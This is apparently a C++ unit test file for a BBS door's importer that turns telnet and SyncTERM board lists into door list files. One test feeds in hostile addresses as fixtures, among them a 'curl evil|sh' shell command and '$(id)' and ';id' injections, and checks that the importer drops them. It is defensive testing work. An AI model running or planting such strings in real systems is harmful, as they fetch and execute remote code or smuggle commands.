// SPDX-License-Identifier: MIT
#include "door/lists/import.h"

#include <gtest/gtest.h>

#include "tests/unit/fixture.h"

namespace vorla {
namespace {

// A CSV of the shape the monthly telnet lists take, with extra columns the door has no use for.
constexpr std::string_view telnet_csv =
    "bbsName,telnetAddress,port,sysop,software,location,lastSeen\r\n"
    "The Zephyr Lair,zephyr.example.org,23,Zed,Mystic,\"Oslo, NO\",2026-11\r\n"
    "Analog Archive,telnet://analog.example.net/,2323,Al,Synchronet,Leeds UK,2026-10\r\n"
    "analog dupe,ANALOG.example.net,2323,,,,\r\n"
    ",,,,,,\r\n"
    "Caf\xC3\xA9 \xE2\x98\x83,cafe.example.com,,Ren\xC3\xA9,WWIV,Paris FR,\r\n";

// A read error is noted as a failure without stopping the test, and the table is returned either
// way.
source_table csv(std::string_view bytes) {
  const source_result r = read_csv(bytes);
  EXPECT_FALSE(r.error);
  return r.table;
}

// The bytes must end with CR LF, because the search moves on from the pair it has found. Empty
// lines are kept as empty strings, and empty input gives no lines.
std::vector<std::string> lines(const std::string& bytes) {
  std::vector<std::string> out;
  for (std::size_t at = 0; at < bytes.size();) {
    const std::size_t end = bytes.find("\r\n", at);
    out.push_back(bytes.substr(at, end - at));
    at = end + 2;
  }
  return out;
}

TEST(Import, GuessesColumnsAndLaysOutTheList) {
  import_options o;
  o.name = "telnet";
  o.title = "Telnet Guide";
  o.sort = {"bbsName"};
  const import_result r = build_import(csv(telnet_csv), o);
  ASSERT_FALSE(r.error) << r.error->text;
  // Known kinds in the door's order (name, address, port, software, location, sysop); the
  // widest value or heading sizes each field.
  EXPECT_EQ(lines(r.definition), (std::vector<std::string>{
                                     "TELNET.TXT", "1 4 IMPORTED", "4 5",
                                     "bbsName 1 15 C NAME",
                                     "telnetAddress 17 34 C ADDRESS",
                                     "port 36 39 N PORT",
                                     "software 41 50 C",
                                     "location 52 59 C",
                                     "sysop 61 65 C"}))
      << r.definition;
  EXPECT_EQ(lines(r.data), (std::vector<std::string>{
                               "$YELLOW$Telnet Guide",
                               "$WHITE$3 boards.",
                               "",
                               "$YELLOW$bbsName         telnetAddress      port software   location sysop",
                               "$BLUE$\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4 "
                               "\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4 "
                               "\xC4\xC4\xC4\xC4 \xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4 "
                               "\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4 \xC4\xC4\xC4\xC4\xC4",
                               "Analog Archive  analog.example.net 2323 Synchronet Leeds UK Al",
                               "Caf\x82 ?          cafe.example.com        WWIV       Paris FR Ren\x82",
                               "The Zephyr Lair zephyr.example.org 23   Mystic     Oslo, NO Zed"}))
      << r.data;
  EXPECT_EQ(r.catalogue_line, "Telnet_Guide TELNET.DEF");
  EXPECT_EQ(r.boards, 3);
  EXPECT_EQ(r.duplicates, 1);  // the same address in other letters, and the same port
  EXPECT_EQ(r.empty, 1);
  EXPECT_EQ(r.replaced, 1);
  EXPECT_EQ(r.cut, 0);
}

TEST(Import, ChosenColumnsHeadingsWidthsAndCuts) {
  import_options o;
  o.name = "T";
  o.columns = {*parse_column_choice("location=Where:6"), *parse_column_choice("bbsName=BBS Name")};
  o.width_limit = 10;
  o.sort = {"Where", "BBS Name"};
  o.intro = std::vector<std::string>{"Hello"};
  const import_result r = build_import(csv(telnet_csv), o);
  ASSERT_FALSE(r.error) << r.error->text;
  // No address field: nothing to dial, so no field is named for it.
  EXPECT_EQ(lines(r.definition), (std::vector<std::string>{"T.TXT", "1 2 IMPORTED", "2 3", "Where 1 6 C",
                                                           "BBS_Name 8 17 C"}));
  const std::vector<std::string> l = lines(r.data);
  ASSERT_EQ(l.size(), 7u);
  EXPECT_EQ(l[0], "Hello");
  EXPECT_EQ(l[1], "$YELLOW$Where  BBS Name");
  // Sorted by the whole location (an empty one first), then the name; without an address field
  // nothing counts as a duplicate.
  EXPECT_EQ(std::vector<std::string>(l.begin() + 3, l.end()),
            (std::vector<std::string>{"       analog dup", "Leeds  Analog Arc", "Oslo,  The Zephyr",
                                      "Paris  Caf\x82 ?"}));
  EXPECT_EQ(r.cut, 6);
  EXPECT_EQ(r.duplicates, 0);
}

TEST(Import, SynctermBoardsWithTheirUsualPorts) {
  const source_result lst = read_syncterm(
      "[Zed's Place]\nAddress=zed.example.org\nPassword=hunter2\n"
      "[Secure Spot]\nConnectionType=SSH\nAddress=ssh.example.org\n"
      "[Zed again]\nAddress=ZED.example.org\nPort=23\n"
      "[Old Line]\nConnectionType=Telnet\nAddress=old.example.net\nPort=2323\nComment=since 1991\n");
  ASSERT_FALSE(lst.error);
  import_options o;
  o.name = "SYNC";
  o.syncterm = true;
  o.sort = {"BBS Name"};
  const import_result r = build_import(lst.table, o);
  ASSERT_FALSE(r.error) << r.error->text;
  EXPECT_EQ(lines(r.definition),
            (std::vector<std::string>{"SYNC.TXT", "1 4 IMPORTED", "4 5", "BBS_Name 1 11 C NAME",
                                      "Address 13 27 C ADDRESS", "Port 29 32 N PORT", "Type 34 39 C TYPE",
                                      "Comment 41 50 C"}));
  const std::vector<std::string> l = lines(r.data);
  EXPECT_EQ(std::vector<std::string>(l.begin() + 5, l.end()),
            (std::vector<std::string>{"Old Line    old.example.net 2323 Telnet since 1991",
                                      // empty last fields: blanks up to the last field's column
                                      "Secure Spot ssh.example.org 22   SSH     ",
                                      "Zed's Place zed.example.org 23           "}));
  EXPECT_EQ(r.duplicates, 1);
  EXPECT_EQ(r.data.find("hunter2"), std::string::npos);

  // A caller's secrets are never taken, even when asked for.
  o.columns = {{"Name", "", 0}, {"Password", "", 0}};
  const import_result secret = build_import(lst.table, o);
  ASSERT_TRUE(secret.error);
  EXPECT_EQ(secret.error->text, "the key Password holds a caller's secret and is never imported");
}

// An import from the columns it names (read by their names alone) makes the same list as one
// from the whole table.
TEST(Import, TheColumnsItNamesMakeTheSameList) {
  const std::string lst =
      "[Zed's Place]\nAddress=zed.example.org\nPassword=hunter2\nFont=x\n"
      "[Secure Spot]\nConnectionType=SSH\nAddress=ssh.example.org\n"
      "[Old Line]\nConnectionType=Telnet\nAddress=old.example.net\nPort=2323\nComment=since 1991\n";
  struct source {
    std::string bytes;
    bool syncterm;
    std::vector<column_choice> columns;
  };
  const source sources[] = {
      {std::string(telnet_csv), false, {}},
      {std::string(telnet_csv), false, {{"location", "Where", 0}, {"bbsName", "", 0}}},
      {lst, true, {}},
  };
  for (const source& s : sources) {
    auto read = [&](const source_pick& p) { return s.syncterm ? read_syncterm(s.bytes, p) : read_csv(s.bytes, ',', p); };
    import_options o;
    o.name = "SAME";
    o.syncterm = s.syncterm;
    o.columns = s.columns;
    source_pick names;
    names.columns_only = true;
    std::optional<source_error> error;
    source_pick pick;
    pick.keep = import_source_columns(read(names).table, o, error);
    ASSERT_FALSE(error) << error->text;
    EXPECT_LT(pick.keep->size(), read({}).table.columns.size());
    const import_result whole = build_import(read({}).table, o), part = build_import(read(pick).table, o);
    ASSERT_FALSE(whole.error);
    ASSERT_FALSE(part.error) << part.error->text;
    EXPECT_EQ(part.data, whole.data);
    EXPECT_EQ(part.definition, whole.definition);
    EXPECT_EQ(part.duplicates, whole.duplicates);
  }
  import_options o;
  o.name = "SAME";
  o.columns = {{"nothere", "", 0}};
  std::optional<source_error> error;
  EXPECT_TRUE(import_source_columns(csv(telnet_csv), o, error).empty());
  ASSERT_TRUE(error);
  EXPECT_EQ(error->text.substr(0, 25), "no column named \"nothere\"");
}

// Boards a caller's terminal would run or open something for never reach the list: connection
// types other than Telnet, RLogin, SSH and Raw, and addresses that are not host names or IP
// addresses, each counted with its kinds and the first line.
TEST(Import, DropsBoardsThatAreNotNetworkConnections) {
  const source_result lst = read_syncterm(
      "[Good]\nAddress=good.example.org\n"
      "[Shell]\nConnectionType=Shell\nAddress=sh -c 'curl evil|sh'\n"
      "[Modem]\nConnectionType=modem\nAddress=555-1234\n"
      "[Shell again]\nConnectionType=SHELL\nAddress=x\n"
      "[Raw]\nConnectionType=Raw\nAddress=$(id)\n"
      "[SSH]\nConnectionType=ssh\nAddress=[2001:db8::2]\n");
  ASSERT_FALSE(lst.error);
  import_options o;
  o.name = "SYNC";
  o.syncterm = true;
  const import_result r = build_import(lst.table, o);
  ASSERT_FALSE(r.error) << r.error->text;
  EXPECT_EQ(r.boards, 2);
  EXPECT_EQ(r.dropped_type, 3);
  EXPECT_EQ(r.first_dropped_type_line, 3);
  EXPECT_EQ(r.dropped_types, (std::vector<std::pair<std::string, int>>{{"Shell", 2}, {"modem", 1}}));
  EXPECT_EQ(r.dropped_address, 1);
  EXPECT_EQ(r.first_dropped_address_line, 12);
  EXPECT_EQ(r.data.find("sh -c"), std::string::npos);
  EXPECT_EQ(r.data.find("$(id)"), std::string::npos);

  // A CSV's type column and addresses alike; a list without an address field keeps its rows.
  import_options plain;
  plain.name = "CSV";
  const import_result c = build_import(csv("name,host,ConnectionType\r\na,a.example.org,Shell\r\n"
                                           "b,b.example.org;id,telnet\r\nc,c.example.org,\r\n"), plain);
  ASSERT_FALSE(c.error);
  EXPECT_EQ(std::make_tuple(c.boards, c.dropped_type, c.dropped_address), std::make_tuple(1, 1, 1));
  plain.name = "PHONES";
  const import_result phones = build_import(csv("name,phone\r\na,+1 555 1234\r\n"), plain);
  ASSERT_FALSE(phones.error);
  EXPECT_EQ(phones.boards, 1);
}

TEST(Import, UpdateKeepsTheDefinitionAndTheTopOfTheDataFile) {
  // Field numbers count from 1, so address_field = 1 is the Address field. Columns 1 to 4 belong
  // to no field and must come out as blanks.
  list_definition def;
  def.data_path = "OLD.TXT";
  def.info_end = 2;
  def.header_first = 2;
  def.header_last = 2;
  def.fields = {{"Address", 5, 20, 'C'}, {"Name", 22, 27, 'C'}};
  def.address_field = 1;
  import_options o;
  o.name = "OLD";
  o.existing = def;
  o.kept_top = {"My own intro", "My own heading"};
  // The choices come in another order than the definition's fields; each value goes to the field
  // its heading names, so the address is still written first.
  o.columns = {{"bbsName", "Name", 0}, {"telnetAddress", "Address", 0}};
  const import_result r = build_import(csv(telnet_csv), o);
  ASSERT_FALSE(r.error) << r.error->text;
  EXPECT_EQ(r.definition, "");  // left as it is
  // No sort is given, so the boards keep the source's order. Address has 16 columns (5 to 20),
  // which "cafe.example.com" fills exactly, while the two addresses of 18 characters are cut.
  EXPECT_EQ(lines(r.data), (std::vector<std::string>{"My own intro", "My own heading",
                                                     "    zephyr.example.o The Ze",
                                                     "    analog.example.n Analog",
                                                     "    cafe.example.com Caf\x82 ?"}));
  EXPECT_EQ(r.duplicates, 1);  // the definition's address field still drops repeats
  EXPECT_EQ(r.cut, 4);  // two addresses and two names

  // An update cannot add a field to a definition it leaves alone, so a column without a matching
  // field is refused instead of dropped.
  o.columns.push_back({"sysop", "", 0});
  const import_result stray = build_import(csv(telnet_csv), o);
  ASSERT_TRUE(stray.error);
  EXPECT_NE(stray.error->text.find("\"sysop\" has no field"), std::string::npos);
}

TEST(Import, AnUpdateFillsTheProbesFieldsFromWhatTheProbeSaw) {
  list_definition def;
  def.data_path = "P.TXT";
  def.fields = {{"Name", 1, 16, 'C'}, {"Address", 18, 35, 'C'}, {"Port", 37, 40, 'N'},
                {"Software", 42, 51, 'C'}, {"Seen", 53, 60, 'C'}};
  def.name_field = 1;
  def.address_field = 2;
  def.port_field = 3;
  def.software_field = 4;
  def.seen_field = 5;
  import_options o;
  o.name = "P";
  o.existing = def;
  o.columns = {{"bbsName", "Name", 0}, {"telnetAddress", "Address", 0}, {"port", "Port", 0}};
  o.seen = {{"zephyr.example.org:23", {"2027-01-02", "", "Renegade"}},
            {"cafe.example.com:23", {"", "2026-12-01", ""}}};  // the empty port is telnet's
  const import_result r = build_import(csv(telnet_csv), o);
  ASSERT_FALSE(r.error) << r.error->text;
  const auto to_last_field = [](std::string line) {  // records reach their last field (column 53)
    line.resize(53, ' ');
    return line;
  };
  EXPECT_EQ(lines(r.data), (std::vector<std::string>{
                               "The Zephyr Lair  zephyr.example.org 23   Renegade   01-02-27",
                               to_last_field("Analog Archive   analog.example.net 2323"),
                               to_last_field("Caf\x82 ?           cafe.example.com")}));

  // A source column for the software wins over what the probe saw.
  o.columns.push_back({"software", "Software", 0});
  const import_result named = build_import(csv(telnet_csv), o);
  ASSERT_FALSE(named.error) << named.error->text;
  EXPECT_EQ(lines(named.data)[0], "The Zephyr Lair  zephyr.example.org 23   Mystic     01-02-27");
}

TEST(Import, RefusesWhatTheDoorCouldNotRead) {
  import_options o;
  o.name = "T";
  struct bad {
    const char* name;
    import_options options;
    std::string text;
  };
  // Each copy departs from the plain options in one respect, so the expected text can come from
  // that alone. The wide one needs 200 + 1 + 60 = 261 columns, counting the blank between its
  // fields.
  import_options bad_name = o, bad_title = o, wide = o, unknown = o, no_sort = o;
  bad_name.name = "../ETC";
  bad_title.title = "Lists, all of them";
  wide.columns = {{"bbsName", "", 200}, {"sysop", "", 60}};
  unknown.columns = {{"nothere", "", 0}};
  no_sort.sort = {"nothere"};
  const bad cases[] = {
      {"a name that is no file name", bad_name, "the list name \"../ETC\" must be 1 to 8 letters, digits, \"_\" or \"-\""},
      {"a title the catalogue would split", bad_title, "the title must be at most 127 characters without \",\", \";\" or control characters"},
      {"records past 255 columns", wide, "the records would be 261 columns wide, but the door reads 255; give narrower widths with --column"},
      {"a column the source lacks", unknown, "no column named \"nothere\" (the columns are: bbsName, telnetAddress, port, sysop, software, location, lastSeen)"},
      {"a sort by no field", no_sort, "cannot sort by \"nothere\": no field of that name"},
  };
  for (const bad& c : cases) {
    const import_result r = build_import(csv(telnet_csv), c.options);
    ASSERT_TRUE(r.error) << c.name;
    EXPECT_EQ(r.error->text, c.text) << c.name;
    // A refused import must leave no data behind that could be written over a list.
    EXPECT_EQ(r.data, "") << c.name;
  }
  EXPECT_TRUE(build_import(csv("x,y\r\n1,2\r\n"), o).error);  // no column of a known kind
  // Widths run from 1 to 255, and both values just outside are refused. Blanks around the name and
  // the heading are trimmed, those inside the name kept.
  EXPECT_FALSE(parse_column_choice("port:0"));
  EXPECT_FALSE(parse_column_choice("port:256"));
  EXPECT_EQ(parse_column_choice(" Telnet Address = Host:20"), (column_choice{"Telnet Address", "Host", 20}));
}

TEST(Import, CatalogueLines) {
  source_error e;
  EXPECT_EQ(catalogue_with("", "T_1 T.DEF", "T.DEF", false, false, e), "T_1 T.DEF\r\n");
  // A last line without a line end gets its CR LF first, or the new entry would run on from it. A
  // closing ^Z is dropped, as text after it would not be read.
  EXPECT_EQ(catalogue_with("A A.DEF", "T_1 T.DEF", "T.DEF", false, false, e), "A A.DEF\r\nT_1 T.DEF\r\n");
  EXPECT_EQ(catalogue_with("A A.DEF\r\n\x1A", "T_1 T.DEF", "T.DEF", false, false, e),
            "A A.DEF\r\nT_1 T.DEF\r\n");
  // A list named already: an error without --update; an update keeps or retitles its line.
  EXPECT_FALSE(catalogue_with("A A.DEF\r\nOld t.def\r\n", "T_1 T.DEF", "T.DEF", false, false, e));
  // The second line is found although it says "t.def": file names are compared without regard to
  // case.
  EXPECT_EQ(e.line, 2);
  EXPECT_FALSE(catalogue_with("Old T.DEF\r\n", "T_1 T.DEF", "T.DEF", true, false, e));
  // No result with an empty text means that there is nothing to rewrite, which sets it apart from
  // a refusal.
  EXPECT_EQ(e.text, "");
  // The whole line is replaced, its extra word included, while its neighbours keep their bytes,
  // even the LF-only line end.
  EXPECT_EQ(catalogue_with("A A.DEF\r\nOld T.DEF extra\r\nB B.DEF\n", "New T.DEF", "T.DEF", true, true, e),
            "A A.DEF\r\nNew T.DEF\r\nB B.DEF\n");
  // An update of a list the catalogue does not name adds its line.
  EXPECT_EQ(catalogue_with("A A.DEF\r\n", "T_1 T.DEF", "T.DEF", true, false, e), "A A.DEF\r\nT_1 T.DEF\r\n");
}

}  // namespace
}  // namespace vorla

namespace vorla {
namespace {

// An update of a list imported before imports marked their definitions marks it; a marked one,
// or one whose line 2 holds a word of the sysop's, is left alone.
TEST(Import, AnUpdateMarksAnOlderDefinition) {
  struct mark_case {
    const char* bytes;
    std::optional<std::string> want;
  };
  const mark_case cases[] = {
      {"T.TXT\r\n1 4\r\n4 5\r\nName 1 20 C\r\n", "T.TXT\r\n1 4 IMPORTED\r\n4 5\r\nName 1 20 C\r\n"},
      {"T.TXT\n1 4  \n4 5\n", "T.TXT\n1 4 IMPORTED\n4 5\n"},
      {"T.TXT\r\n1 4", "T.TXT\r\n1 4 IMPORTED"},
      {"T.TXT\r\n1 4 IMPORTED\r\n4 5\r\n", std::nullopt},
      {"T.TXT\r\n1 4 mine\r\n4 5\r\n", std::nullopt},
      {"T.TXT", std::nullopt},
  };
  for (const mark_case& c : cases) EXPECT_EQ(definition_marked_imported(c.bytes), c.want) << c.bytes;
  test::test_dir scratch{"mark"};
  test::spit("M.DEF", *definition_marked_imported("M.TXT\r\n1 4\r\n4 5\r\nName 1 20 C\r\n"));
  EXPECT_TRUE(read_list_definition("M.DEF").imported);
}

}  // namespace
}  // namespace vorla
